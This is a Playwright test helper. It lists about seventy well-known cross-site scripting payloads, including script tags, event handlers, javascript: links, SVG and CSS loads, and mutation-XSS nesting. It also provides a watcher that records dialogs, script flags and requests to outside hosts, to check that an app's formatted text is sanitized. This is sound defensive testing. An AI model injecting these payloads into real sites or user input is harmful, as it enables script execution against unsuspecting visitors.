// Well-known cross-site scripting payloads, for every text the app shows as
// formatted text (from the record and from the content server). Each one, if
// it took effect, would run a script (a dialog, or the flags `__xss` and
// `__xssRan` set on the window) or load something from outside (the host
// xss.invalid). `watchForXss` records both in a page.

import type { Page } from '@playwright/test';

export const XSS_PAYLOADS: string[] = [
  // Script tags.
  '<script>alert(1)</script>',
  '<script src="http://xss.invalid/x.js"></script>',
  '<SCRIPT>window.__xssRan=1</SCRIPT>',
  '<script>window.__xss=1</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<<script>alert(1)//<</script>',
  '"><script>alert(1)</script>',
  '</div></main><script>window.__xss=1</script>',
  '<![CDATA[<script>alert(1)</script>]]>',
  // Event-handler attributes.
  '<img src=x onerror=alert(1)>',
  '<img src=x onerror="window.__xss=1">',
  '<img src="x" onerror="eval(atob(\'d2luZG93Ll9feHNzPTE=\'))">',
  '<image src/onerror=alert(1)>',
  '\'><img src=x onerror=alert(1)>',
  '<body onload=alert(1)>',
  '<frameset onload=alert(1)>',
  '<b onmouseover=alert(1) onclick=alert(1)>grassetto</b>',
  '<div onclick="window.__xss=1" onpointerdown="window.__xss=1">tocca qui</div>',
  '<input autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<marquee onstart=alert(1)>scorre</marquee>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  // javascript: addresses.
  '<IMG SRC="javascript:alert(1);">',
  '<a href="javascript:alert(1)">clic</a>',
  '<a href="jav&#x09;ascript:alert(1)">clic</a>',
  '<a href="&#106;avascript:window.__xss=1">clic</a>',
  '<a href="javascript&colon;window.__xss=1">clic</a>',
  '<a href="http://xss.invalid/">fuori</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<form action="javascript:alert(1)"><button>invia</button></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<math href="javascript:alert(1)">clic</math>',
  'javascript:alert(1)',
  // SVG and pictures.
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">clic</text></a></svg>',
  '<svg><use href="http://xss.invalid/s.svg#a"/></svg>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<img src="http://xss.invalid/p.png">',
  '<img srcset="http://xss.invalid/a.png 1x">',
  '<picture><source srcset="http://xss.invalid/p.png"><img alt="p"></picture>',
  '<video poster="http://xss.invalid/v.png"></video>',
  '<input type="image" src="http://xss.invalid/i.png">',
  '<table background="http://xss.invalid/t.png"><tr><td>cella</td></tr></table>',
  // Frames, objects, links to outside.
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
  '<iframe src="http://xss.invalid/f"></iframe>',
  '<object data="http://xss.invalid/o"></object>',
  '<object type="text/x-scriptlet" data="http://xss.invalid/s.sct"></object>',
  '<embed src="http://xss.invalid/e">',
  '<link rel="stylesheet" href="http://xss.invalid/l.css">',
  '<base href="http://xss.invalid/">',
  // CSS.
  '<div style="background:url(http://xss.invalid/bg.png)">sfondo</div>',
  '<div style="width: expression(alert(1))">css</div>',
  '<span style="behavior:url(http://xss.invalid/x.htc)">comportamento</span>',
  '<div style="--x:url(http://xss.invalid/v.png);background:var(--x)">variabile</div>',
  '<style>@import "http://xss.invalid/s.css"; body{background:url(http://xss.invalid/b.png)}</style>',
  '<style>*{background-image:url("//xss.invalid/s.png")}</style>',
  // Malformed and nested markup (including mutation tricks).
  '<b><i><img src=x onerror=alert(1)></b></i>',
  '<b>grassetto <i>annidato <u>profondo</b> chiuso male</i>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '<p>uno</p><!--<img src=x onerror=alert(1)>-->',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<textarea><img src=x onerror=alert(1)></textarea>',
  '&lt;script&gt;alert(1)&lt;/script&gt;',
];

const LOOPBACK = new Set(['127.0.0.1', 'localhost', '[::1]', '::1']);

export interface XssWatch {
  /** What ran (dialogs, calls of alert and the like, the payloads' flags) and what was asked of outside hosts. */
  found(): Promise<string[]>;
}

/**
 * Watches a page before it opens: every dialog (dismissed), every call of
 * alert/confirm/prompt/print, the payloads' flags, and every request to a
 * host other than loopback, except the hosts in `allowedHosts`.
 */
export async function watchForXss(page: Page, allowedHosts: string[] = []): Promise<XssWatch> {
  const seen: string[] = [];
  page.on('dialog', (dialog) => {
    seen.push(`dialog ${dialog.type()}: ${dialog.message()}`);
    void dialog.dismiss().catch(() => undefined);
  });
  page.on('request', (request) => {
    const url = new URL(request.url());
    if (!/^(https?|wss?|ftp):$/.test(url.protocol)) return;
    if (LOOPBACK.has(url.hostname) || allowedHosts.includes(url.hostname)) return;
    seen.push(`request ${request.url()}`);
  });
  await page.addInitScript(() => {
    const w = window as unknown as Record<string, unknown>;
    const calls: string[] = [];
    w.__xssCalls = calls;
    for (const name of ['alert', 'confirm', 'prompt', 'print']) {
      w[name] = (...args: unknown[]) => {
        calls.push(`${name}(${args.map(String).join(',')})`);
        return null;
      };
    }
  });
  return {
    async found() {
      const inPage = await page.evaluate(() => {
        const w = window as unknown as Record<string, unknown>;
        const calls = [...((w.__xssCalls as string[] | undefined) ?? [])];
        if (w.__xss !== undefined) calls.push(`__xss=${String(w.__xss)}`);
        if (w.__xssRan !== undefined) calls.push(`__xssRan=${String(w.__xssRan)}`);
        return calls;
      });
      return [...seen, ...inPage];
    },
  };
}
